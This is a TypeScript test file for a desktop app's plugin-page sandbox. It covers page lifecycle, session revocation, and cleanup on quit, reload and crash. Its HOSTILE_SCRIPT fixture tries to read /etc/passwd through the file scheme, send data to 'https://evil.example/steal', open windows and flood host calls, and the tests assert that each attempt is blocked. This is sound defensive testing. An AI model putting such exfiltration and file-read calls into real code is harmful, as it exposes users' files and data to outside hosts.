import path from 'node:path';
import { describe, expect, it } from 'vitest';
import type { HeadlessPlatform } from '../../app/platform/headless';
import type { HeadlessWebContentsView } from '../../app/platform/headless/view';
import type { HeadlessWebContents } from '../../app/platform/headless/web-contents';
import { pluginResourceUrl } from '../../app/plugins/plugin-resource-host';
import type { Shell } from '../../app/shell/start-shell';
import { bundledMainWindowPreload, cleanupsAfterEach, shellEnv, startDevServer, startHeadlessShell } from '../helpers/headless-shell';
import { buildRelease, type BuiltRelease } from './release-fixture';
import { READY_PAGE, READY_SCRIPT, until } from './plugin-page-kit';
import { grantPluginPageSession, pluginPageOpenPayload } from './plugin-page-session';

const { onCleanup, tempDir } = cleanupsAfterEach();
const preloadPath = bundledMainWindowPreload();

/** A plugin page that tries everything it should not. */
const HOSTILE_SCRIPT = `window.report = {};
const host = window.zudeduviPlugin;
window.report.mainBridge = typeof window.rezudorDesktop;
window.report.opened = window.open('https://evil.example/');
fetch('zudeduvi-file://local/etc/passwd').then(() => (window.report.file = 'read'), () => (window.report.file = 'blocked'));
fetch('https://evil.example/steal').then(() => (window.report.net = 'sent'), () => (window.report.net = 'blocked'));
Notification.requestPermission().then((answer) => (window.report.permission = answer));
host.runtime.ready().then(async () => {
  window.report.ready = true;
  // The test holds the report before the flood gets the page closed.
  while (!window.report.held) await new Promise((resolve) => setTimeout(resolve, 5));
  const big = { blob: 'x'.repeat(300000) };
  window.report.oversized = await host.storage.set('k', big).catch((error) => error.code + ' ' + error.status);
  window.report.flood = [];
  for (let i = 0; i < 130; i += 1) host.storage.get('k' + i).then(() => window.report.flood.push('ok'), (error) => window.report.flood.push(error.code));
}, () => (window.report.ready = false));`;

async function startWithRelease(files: Record<string, string>) {
  const tmp = tempDir('rezo-plugins-');
  const dataRoot = path.join(tmp, 'data');
  const release = buildRelease(dataRoot, { files });
  const devUrl = await startDevServer(onCleanup);
  const env = shellEnv({ userData: path.join(tmp, 'ud'), dataRoot, devUrl });
  const { platform, shell, sink } = await startHeadlessShell({ onCleanup, env, preloadPath: preloadPath() });
  const main = platform.windows.last()!.webContents as HeadlessWebContents;
  await until(() => (main.pageWindow as unknown as { rezudorDesktop?: unknown } | null)?.rezudorDesktop !== undefined, 10000);
  await main.executeJavaScript('window.__pluginEvents = []; window.rezudorDesktop.onPluginPageState((event) => window.__pluginEvents.push(event)); true');
  return { platform, shell, main, release, sink };
}

async function grantAndOpen(main: HeadlessWebContents, release: BuiltRelease) {
  const session = await grantPluginPageSession(main, release);
  const payload = pluginPageOpenPayload(session, release);
  const state = (await main.executeJavaScript(`window.rezudorDesktop.pluginPageOpen(${JSON.stringify(payload)})`)) as { instance_id: string; state: string };
  return { session, state };
}

const events = async (main: HeadlessWebContents) => (await main.executeJavaScript('window.__pluginEvents')) as Array<Record<string, unknown>>;

describe('plugin pages in the shell', () => {
  it('open → loading → ready (by the page itself) → active; assets only through the scheme; close revokes at the backend', async () => {
    const { platform, main, release, sink } = await startWithRelease({ 'ui/index.html': READY_PAGE, 'ui/app.js': READY_SCRIPT });
    const { session, state } = await grantAndOpen(main, release);
    expect(state.state).toBe('loading');
    await until(() => platform.views.created.length === 1);
    const view = platform.views.created[0] as HeadlessWebContentsView;
    await main.executeJavaScript(`window.rezudorDesktop.pluginPageSetBounds(${JSON.stringify(state.instance_id)}, { x: 0, y: 40, width: 600, height: 400 })`);
    await main.executeJavaScript(`window.rezudorDesktop.pluginPageSetVisible(${JSON.stringify(state.instance_id)}, true)`);
    let seen: Array<Record<string, unknown>> = [];
    for (let i = 0; i < 200 && !seen.some((event) => event.state === 'active'); i += 1) {
      seen = await events(main);
      await new Promise((resolve) => setTimeout(resolve, 10));
    }
    expect(seen.map((event) => event.state)).toEqual(['loading', 'ready', 'active']);
    expect(platform.windows.last()!.contentView.children).toEqual([view]);

    const page = view.webContents.pageWindow as unknown as { fetch(url: string): Promise<Response> };
    await expect(page.fetch('https://example.com/')).rejects.toThrow('Failed to fetch');
    expect(await (await page.fetch('app.js')).text()).toBe(READY_SCRIPT);

    expect(await main.executeJavaScript(`window.rezudorDesktop.pluginPageClose(${JSON.stringify(state.instance_id)})`)).toBe(true);
    await until(() => view.webContents.isDestroyed());
    // The page's partition went with it.
    expect(platform.partitionNames()).not.toContain(state.instance_id);
    const revoked = (await main.executeJavaScript(`window.rezudorDesktop.apiRequest({ method: 'GET', url: '/api/plugin-page-revocations' })`)) as {
      json: { data: { session_ids: string[] } };
    };
    expect(revoked.json.data.session_ids).toEqual([session.session_id]);
    const all = await events(main);
    expect(all.at(-1)).toMatchObject({ state: 'closed', reason: 'closed' });
    expect(JSON.stringify(all)).not.toContain(session.capability_token);
    expect(sink.text()).not.toContain(session.capability_token);
  });

  it('an open sent once the quit has begun is refused, and no page, view or session is made', async () => {
    const { platform, main, release } = await startWithRelease({ 'ui/index.html': READY_PAGE, 'ui/app.js': READY_SCRIPT });
    const session = await grantPluginPageSession(main, release);
    platform.app.quit();
    const answer = await main
      .executeJavaScript(
        `window.rezudorDesktop.pluginPageOpen(${JSON.stringify(pluginPageOpenPayload(session, release))}).then(() => 'opened', (error) => error.message)`,
      )
      .catch((error: Error) => `page gone: ${error.message}`);
    expect(answer).toBe('应用正在退出，不能打开 Plugin 页面。');
    await platform.app.whenExited();
    expect(platform.views.created).toHaveLength(0);
  });

  it('a hostile page gets nothing it should not, and the main page is served on', async () => {
    const { platform, shell, main, release } = await startWithRelease({ 'ui/index.html': READY_PAGE, 'ui/app.js': HOSTILE_SCRIPT });
    await grantAndOpen(main, release);
    await until(() => platform.views.created.length === 1);
    const view = platform.views.created[0] as HeadlessWebContentsView;
    await until(() => (view.webContents.pageWindow as unknown as { report?: unknown } | null)?.report !== undefined);
    // Kept before the page goes: the report lives in the page's world.
    const result = (view.webContents.pageWindow as unknown as { report: Record<string, unknown> }).report;
    result.held = true;
    // The flood is a run of violations (8 in flight at most): the page is closed for it,
    // and its calls still waiting are never answered.
    await until(() => view.webContents.isDestroyed(), 10000);
    expect((await events(main)).slice(-2)).toMatchObject([
      { state: 'error', error: 'Plugin 页面连续违反调用限制' },
      { state: 'closed', reason: 'host_call_limit_violations' },
    ]);
    expect(result).toMatchObject({ mainBridge: 'undefined', opened: null, file: 'blocked', net: 'blocked', permission: 'denied', oversized: 'PLUGIN_PAGE_PAYLOAD_TOO_LARGE 413' });
    expect(view.webContents.windowOpenRequests.map((request) => request.action)).toEqual(['deny']);

    // A navigation away and a download from a new page are refused too.
    const second = await grantAndOpen(main, release);
    await until(() => platform.views.created.length === 2);
    const other = platform.views.created[1] as HeadlessWebContentsView;
    expect(other.webContents.simulateNavigation('https://evil.example/').allowed).toBe(false);
    const download = platform.fromPartition(second.state.instance_id).startDownload(pluginResourceUrl(release.id, 'ui/app.js'), other.webContents);
    expect(download.getState()).toBe('cancelled');

    expect(await main.executeJavaScript('window.rezudorDesktop.defaultDataRoot()')).toBe(shell.config.DATA_ROOT);
  });

  it('the reference page opens the reference backend’s demo plugin, switches its theme and closes it', async () => {
    const { platform, main } = await startWithRelease({ 'ui/index.html': READY_PAGE });
    const page = main.pageWindow as unknown as Window;
    const state = () => page.document.getElementById('plugin-state')!;
    await until(() => !(page.document.getElementById('plugin-open') as HTMLButtonElement).disabled);
    page.document.getElementById('plugin-open')!.click();
    await until(() => state().dataset.state === 'active', 10000);
    expect(state().textContent).toBe('显示中');
    const view = platform.views.created[0] as HeadlessWebContentsView;
    const pluginDocument = (view.webContents.pageWindow as unknown as Window).document;
    await until(() => pluginDocument.getElementById('count')?.textContent === 'opened 1');
    page.document.getElementById('plugin-theme')!.click();
    await until(() => pluginDocument.body.className === 'dark');
    expect(view.backgroundColor).toBe('#151a23');
    page.document.getElementById('plugin-close')!.click();
    await until(() => state().dataset.state === 'closed');
    expect(state().textContent).toBe('已关闭');
    expect(view.webContents.isDestroyed()).toBe(true);
  });
});

describe('plugin pages when the main page goes', () => {
  const showReady = async (platform: HeadlessPlatform, main: HeadlessWebContents, release: BuiltRelease) => {
    const { session, state } = await grantAndOpen(main, release);
    const view = platform.views.created.at(-1) as HeadlessWebContentsView;
    await main.executeJavaScript(`window.rezudorDesktop.pluginPageSetBounds(${JSON.stringify(state.instance_id)}, { x: 0, y: 40, width: 600, height: 400 })`);
    await main.executeJavaScript(`window.rezudorDesktop.pluginPageSetVisible(${JSON.stringify(state.instance_id)}, true)`);
    await until(() => platform.windows.last()!.contentView.children.includes(view));
    return { session, view };
  };
  const revokedIds = async (shell: Shell) =>
    ((await shell.backend.requestBackend({ method: 'GET', url: '/api/plugin-page-revocations', headers: {}, body: '' })) as { json: { data: { session_ids: string[] } } }).json
      .data.session_ids;

  it('a reload of the main page closes its plugin pages and revokes their sessions; the new page opens one again', async () => {
    const { platform, shell, main, release } = await startWithRelease({ 'ui/index.html': READY_PAGE, 'ui/app.js': READY_SCRIPT });
    const first = await showReady(platform, main, release);
    const reloaded = new Promise((resolve) => main.once('did-finish-load', resolve));
    main.reload();
    await until(() => first.view.webContents.isDestroyed(), 10000);
    expect(platform.windows.last()!.contentView.children).not.toContain(first.view);
    await expect.poll(() => revokedIds(shell)).toEqual([first.session.session_id]);
    expect(shell.state.controllers.pluginPages?.diagnostics?.()).toEqual([]);

    await reloaded;
    await until(() => (main.pageWindow as unknown as { rezudorDesktop?: unknown } | null)?.rezudorDesktop !== undefined, 10000);
    const second = await showReady(platform, main, release);
    expect(second.view.webContents.isDestroyed()).toBe(false);
  });

  it('a crash of the main page closes its plugin pages and revokes their sessions', async () => {
    const { platform, shell, main, release } = await startWithRelease({ 'ui/index.html': READY_PAGE, 'ui/app.js': READY_SCRIPT });
    const opened = await showReady(platform, main, release);
    main.simulateRenderProcessGone({ reason: 'crashed' });
    await until(() => opened.view.webContents.isDestroyed(), 10000);
    expect(platform.windows.last()!.contentView.children).not.toContain(opened.view);
    expect(shell.state.controllers.pluginPages?.diagnostics?.()).toEqual([]);
    await expect.poll(() => revokedIds(shell)).toEqual([opened.session.session_id]);
  });
});
